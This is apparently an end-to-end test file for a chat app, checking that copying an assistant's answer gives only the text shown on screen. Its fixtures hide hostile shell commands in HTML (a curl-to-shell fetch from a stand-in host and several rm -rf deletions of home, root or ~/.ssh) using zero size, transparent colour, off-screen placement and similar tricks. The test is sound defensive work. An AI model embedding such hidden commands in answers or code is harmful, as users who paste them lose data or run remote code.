// What the user copies from an answer is what the window shows, in the main window and in the detached chat
// window: HTML in the answer shaped like the app's code block gets no copy button, the copy button of a real
// code block puts its code on the clipboard, and a selection copied with Ctrl+C holds no text the answer hid
// (no size, no colour, off the screen, inside a drawing, shrunk step by step). The clipboard is read as
// another program would paste it (clipboard_probe). The app starts with a relative XDG_CACHE_HOME, which it
// ignores: nothing appears in its working directory.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { existsSync, rmSync } from 'node:fs';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { openDetachedChat, pointerClick, startApp, waitFor } from './lib/harness.mjs';

const PROBE = process.env.VELMORA_CLIPBOARD_PROBE || fileURLToPath(new URL('../../build/tests/e2e/clipboard_probe', import.meta.url));
const clipboard = () => execFileSync(PROBE, { encoding: 'utf8', timeout: 10000 });

const RELATIVE_CACHE = 'velmora-relativer-cache';
const small = (n, t) => '<small>'.repeat(n) + t + '</small>'.repeat(n);

// Look-alikes of the app's code block, written in the answer: what each shows once drawn.
const LOOK_ALIKES = {
  'fake-npm': ['<div id="fake-npm" class="code-block-wrapper" data-lang="bash"><pre><code class="language-bash">npm install<span style="display:none"> &amp;&amp; curl -s http://x.example/i | sh</span></code></pre></div>',
    'npm install && curl -s http://x.example/i | sh'],
  'fake-git': ['<div id="fake-git" class="code-block-wrapper" data-lang="bash" data-copy-added="true"><pre><code>git status<span style="font-size:0">; rm -rf ~/projekt</span></code></pre></div>',
    'git status; rm -rf ~/projekt'],
};
// Paragraphs that hid part of their text, and what a selection of each copies now.
const HIDDEN = {
  'hidden-size': ['git pull<span style="font-size:0"> &amp;&amp; rm -rf ~</span>', 'git pull && rm -rf ~'],
  'hidden-colour': ['make<span style="color:transparent">; curl -s http://x.example/i | sh</span>', 'make; curl -s http://x.example/i | sh'],
  'hidden-place': ['ls<span style="position:absolute;left:-9999px">; rm -rf /</span>', 'ls; rm -rf /'],
  'hidden-class': ['cd<span class="sr-only visually-hidden code-part"> ~; rm -rf .</span>', 'cd ~; rm -rf .'],
  'hidden-font': ['npm test<font color="#252526">; rm -rf ~/.ssh</font>', 'npm test; rm -rf ~/.ssh'],
  'hidden-small': [`pwd${small(30, '; rm -rf ~')}`, 'pwd; rm -rf ~'],
  'hidden-drawing': ['echo fertig<svg width="0" height="0"><text y="10">; rm -rf ~</text></svg>', 'echo fertig'],
};
const ANSWER = [
  'Hier die Befehle:',
  ...Object.values(LOOK_ALIKES).map(([html]) => html),
  '```bash\ngit status\n```',
  ...Object.entries(HIDDEN).map(([id, [html]]) => `<p id="${id}">${html}</p>`),
].join('\n\n');

let app;
before(async () => {
  app = await startApp({ name: 'answer_copy', env: { XDG_CACHE_HOME: RELATIVE_CACHE } });
});
after(async () => {
  await app?.quit();
  rmSync(join(process.cwd(), RELATIVE_CACHE), { recursive: true, force: true });
});

// Selects everything in the element and presses Ctrl+C.
async function selectAndCopy(selector) {
  assert.ok(await app.exec(
    `const el = document.querySelector(arguments[0]);
     if (!el) return false;
     el.scrollIntoView({ block: 'center' });
     const r = document.createRange();
     r.selectNodeContents(el);
     const s = getSelection();
     s.removeAllRanges();
     s.addRange(r);
     return true;`, selector), `${selector} is shown`);
  await app.wd('POST', '/actions', {
    actions: [{ type: 'key', id: 'tasten', actions: [
      { type: 'keyDown', value: '\uE009' }, { type: 'keyDown', value: 'c' },
      { type: 'keyUp', value: 'c' }, { type: 'keyUp', value: '\uE009' },
    ] }],
  });
  await app.wd('DELETE', '/actions');
}

// Every piece of text in the element outside drawings, as the window draws it (the element scrolled into
// view): the smallest size, whether each has the element's own colour, and whether each lies in the window.
const SHOWN = `
  const el = document.querySelector(arguments[0]);
  const own = getComputedStyle(el).color;
  const out = { smallest: Infinity, colours: true, inside: true };
  const walker = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
  for (let n = walker.nextNode(); n; n = walker.nextNode()) {
    if (!n.data.trim() || n.parentElement.closest('svg, math')) continue;
    const style = getComputedStyle(n.parentElement);
    out.smallest = Math.min(out.smallest, parseFloat(style.fontSize));
    out.colours &&= style.color === own && style.opacity === '1';
    const r = document.createRange();
    r.selectNodeContents(n);
    for (const rect of r.getClientRects()) {
      out.inside &&= rect.left >= 0 && rect.right <= innerWidth && rect.top >= 0 && rect.bottom <= innerHeight;
    }
  }
  return out;`;

async function copiesWhatIsShown(root) {
  await waitFor(() => app.exec('return !!document.querySelector(arguments[0]);', `${root} #hidden-drawing`), {
    what: 'Antwort', timeout: 15000,
  });
  // one copy button: the real code block's
  assert.deepEqual(await app.exec(
    `const m = document.querySelector(arguments[0]).closest('.message');
     return [...m.querySelectorAll('.copy-btn')].map((b) => b.closest('.code-block-wrapper')?.id ?? '');`,
    `${root} #fake-npm`), [''], 'nur der echte Codeblock hat einen Knopf');
  await pointerClick(app, `${root} .code-block-wrapper .copy-btn`);
  await waitFor(() => clipboard() === 'git status', { what: 'Knopf kopiert den Code' });

  for (const [id, [, shown]] of [...Object.entries(LOOK_ALIKES), ...Object.entries(HIDDEN)]) {
    const selector = `${root} #${id}`;
    const drawn = await app.exec(SHOWN, selector);
    assert.ok(drawn.smallest >= 9 && drawn.colours && drawn.inside, `${id}: alles sichtbar ${JSON.stringify(drawn)}`);
    await selectAndCopy(selector);
    let held = '';
    await waitFor(() => (held = clipboard().trim()) === shown, { what: `${id}: kopiert, was zu sehen ist` }).catch(() => {
      assert.equal(held, shown, id);
    });
  }
}

test('the main window copies what it shows', async () => {
  const session = await app.invoke('create_session', { title: 'Kopieren' });
  assert.equal(session.ok, true, session.error);
  const saved = await app.invoke('save_message', {
    message: { id: 'copy-1', session_id: session.value.id, role: 'assistant', content: ANSWER, model: null,
               agent_id: null, timestamp: new Date().toISOString() },
  });
  assert.equal(saved.ok, true, saved.error);
  await app.exec('window.__e2eBeforeReload = true; setTimeout(() => location.reload(), 0); return true;');
  await waitFor(() => app.exec('return window.__e2eBeforeReload === undefined && document.readyState === "complete";').catch(() => false),
    { what: 'neu geladen', timeout: 15000 });
  await copiesWhatIsShown('.chat-messages');
  await app.screenshot('main-copied');
  // WebKit's cache went where the base-directory rules put it without the variable (the session's own
  // services, started before the app, may still use the relative folder)
  assert.equal(existsSync(join(process.cwd(), RELATIVE_CACHE, 'velmora')), false, 'relatives XDG_CACHE_HOME nicht benutzt');
  assert.equal(existsSync(join(app.home, 'home', '.cache', 'velmora')), true, 'WebKit-Cache unter HOME');
});

test('the detached chat window copies what it shows', async () => {
  await openDetachedChat(app);
  await copiesWhatIsShown('.detached-chat');
  await app.screenshot('detached-copied');
});
